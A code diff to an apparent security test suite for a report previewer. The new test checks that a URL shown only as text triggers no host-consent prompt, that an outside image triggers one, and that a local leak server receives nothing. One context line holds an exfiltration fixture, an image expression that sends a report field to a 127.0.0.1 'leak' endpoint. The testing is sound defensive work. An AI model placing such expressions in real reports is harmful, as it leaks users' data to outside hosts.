@@ -215,11 +215,15 @@ describe("a report previewed in the application reads only what it may", () => {
         logo: `${host.origin}/logo.png`,
         image: `="http://127.0.0.1:" & "${new URL(leak.origin).port}/leak?v=" & Fields!line.Value`,
       }),
+      // A title that only names an address, and an image that loads from one; data of their own folder.
+      "plain-address.qdef-json": report(`See ${leak.origin}/docs?page=1 for more`, "rows.json"),
+      "outside-image.qdef-json": report("Outside image", "rows.json", { logo: `${host.origin}/logo.png` }),
       "stall.qdef-json": report("Stall", `${host.origin}/stall`),
       "cancel.qdef-json": report("Cancel", `${host.origin}/stall-cancel`),
       "endless.qdef-json": report("Endless", `${host.origin}/endless`),
     };
     for (const [name, text] of Object.entries(reports)) writeFileSync(join(attack, name), text);
+    writeFileSync(join(attack, "rows.json"), '{"rows":[{"line":"OWN-ROW"}]}');
     // Started from a folder that holds a private file.
     process.chdir(start);
     app = await startHeadless(root, { args: [join(earlier, "earlier.qdef-json")] });
@@ -300,6 +304,30 @@ describe("a report previewed in the application reads only what it may", () => {
           .catch(() => "")
       ).includes("ROW-1"),
     );
+  });
+
+  it("asks about no host for an address a text only shows, and still for an image from outside", async () => {
+    const shows = async (frame: Frame, text: string) =>
+      until(async () =>
+        (
+          await frame
+            .locator(".tsro-viewer-page")
+            .first()
+            .innerText()
+            .catch(() => "")
+        ).includes(text),
+      );
+    const plain = await viewerFrame(await openWindow(app, join(attack, "plain-address.qdef-json")));
+    await shows(plain, "OWN-ROW");
+    await shows(plain, `${leak.origin}/docs`);
+    await new Promise((r) => setTimeout(r, 1000));
+    expect(await plain.locator('[data-aid="consent"]').count()).toBe(0);
+    const image = await viewerFrame(await openWindow(app, join(attack, "outside-image.qdef-json")));
+    await image.locator('[data-aid="consent"]').waitFor({ timeout: 15_000 });
+    expect(await image.locator('[data-aid="consent-hosts"] li').allInnerTexts()).toEqual([
+      `${new URL(host.origin).host} (this computer)`,
+    ]);
+    expect(leak.requests).toEqual([]);
   });
 
   /** Opens `file`, allows its host, and answers the viewer frame once it shows the report's outcome. */
